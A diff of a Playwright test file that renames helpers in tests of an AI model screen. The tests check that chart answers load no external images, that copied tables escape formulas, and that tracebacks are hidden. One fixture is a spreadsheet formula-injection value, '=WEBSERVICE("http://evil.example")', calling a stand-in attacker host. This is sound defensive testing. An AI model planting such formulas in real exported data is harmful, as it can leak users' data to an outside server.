@@ -17,43 +17,43 @@ const chart = (title: string, option: object) =>
 /** Records a page's requests to addresses outside its own folder. */
 function watchRequests(page: Page) {
   const own = new URL('.', page.url()).href
-  const asked: string[] = []
-  const note = (url: string) => {
-    if (!/^(data|blob):/.test(url) && !url.startsWith(own)) asked.push(url)
+  const requests: string[] = []
+  const record = (url: string) => {
+    if (!/^(data|blob):/.test(url) && !url.startsWith(own)) requests.push(url)
   }
-  page.on('requestfinished', (request) => note(request.url()))
+  page.on('requestfinished', (request) => record(request.url()))
   page.on('requestfailed', (request) => {
     // Requests that the content security policy has blocked were never sent.
-    if (request.failure()?.errorText !== 'csp') note(request.url())
+    if (request.failure()?.errorText !== 'csp') record(request.url())
   })
-  return asked
+  return requests
 }
 
 async function openAssistant(client: Client) {
   await client.login('顾明岩')
   const main = await client.openScreen('assistant/thread')
-  const asked = watchRequests(main)
+  const requests = watchRequests(main)
   /**
-   * Asks a question that the service answers with `body`, runs `look`, and leaves the screen. Fails
+   * Asks a question that the service answers with `body`, runs `check`, and leaves the screen. Fails
    * if the page has requested anything from outside.
    */
-  async function answer(body: string, look: () => Promise<unknown>) {
+  async function showAnswer(body: string, check: () => Promise<unknown>) {
     const headers = { 'Content-Type': 'text/event-stream' }
     await client.service.fault({ path: '/api/ai/v2/chat', headers, body, times: 1 })
     await main.getByRole('button', { name: '新建对话' }).click()
     const box = main.getByRole('textbox', { name: '问题' })
     await box.fill('这周怎么样')
     await box.press('Enter')
-    await look()
+    await check()
     await client.openScreen('plans/schedule')
     await client.openScreen('assistant/thread')
-    expect(asked).toEqual([])
+    expect(requests).toEqual([])
   }
-  return { main, answer }
+  return { main, showAnswer }
 }
 
 test('charts in an AI answer run no scripts and load no external images', async ({ client }) => {
-  const { main, answer } = await openAssistant(client)
+  const { main, showAnswer } = await openAssistant(client)
   for (const [title, option] of Object.entries({
     底子: { ...plain, baseOption: { ...plain, tooltip } },
     条件: { ...plain, media: [{ option: { tooltip } }] },
@@ -62,7 +62,7 @@ test('charts in an AI answer run no scripts and load no external images', async 
     柱子: { ...plain, color: [{ image: PICTURE }] },
     背景: { ...plain, backgroundColor: { image: PICTURE } },
   }))
-    await answer(chart(title, option) + event('done', {}), async () => {
+    await showAnswer(chart(title, option) + event('done', {}), async () => {
       const place = main.getByRole('img', { name: title })
       const canvas = place.locator('canvas')
       const drawn = () => canvas.evaluate((each: HTMLCanvasElement) => each.toDataURL())
@@ -72,9 +72,9 @@ test('charts in an AI answer run no scripts and load no external images', async 
       await expect.poll(drawn).not.toBe(before)
       expect(await place.locator('iframe').count()).toBe(0)
     })
-  await client.expectComplaint(/evil\.example.*"img-src data:"/)
+  await client.expectWarning(/evil\.example.*"img-src data:"/)
 
-  await answer(chart('没有轴', { series }) + event('done', {}), () =>
+  await showAnswer(chart('没有轴', { series }) + event('done', {}), () =>
     main.getByText('这张图画不出来').waitFor(),
   )
 })
@@ -82,7 +82,7 @@ test('charts in an AI answer run no scripts and load no external images', async 
 test('in AI answers, copied tables escape formulas, endless text is cut off, and tracebacks are hidden', async ({
   client,
 }) => {
-  const { main, answer } = await openAssistant(client)
+  const { main, showAnswer } = await openAssistant(client)
   await main.evaluate(() => {
     navigator.clipboard.writeText = (text) => {
       document.title = text
@@ -91,17 +91,17 @@ test('in AI answers, copied tables escape formulas, endless text is cut off, and
   })
   const rows = [['=WEBSERVICE("http://evil.example")', '-5']]
   const table = { kind: 'table', ref: 'T-1', title: '客户', columns: ['客户', '变化'], rows }
-  await answer(event('block', table) + event('done', {}), async () => {
+  await showAnswer(event('block', table) + event('done', {}), async () => {
     await main.getByRole('button', { name: '复制表格' }).click()
     await expect.poll(() => main.title()).toContain(`'=WEBSERVICE("http://evil.example") -5`)
   })
 
-  await answer(event('delta', { text: '没完没了'.repeat(10) }).repeat(10_000), () =>
+  await showAnswer(event('delta', { text: '没完没了'.repeat(10) }).repeat(10_000), () =>
     main.getByText('回答内容异常，已断开').first().waitFor(),
   )
 
   const detail = 'Traceback (most recent call last):\n  File "/srv/oa/db.py"'
-  await answer(event('error', { detail }), () =>
+  await showAnswer(event('error', { detail }), () =>
     main.getByText('这次提问没有成功，请稍后再试').first().waitFor(),
   )
 })
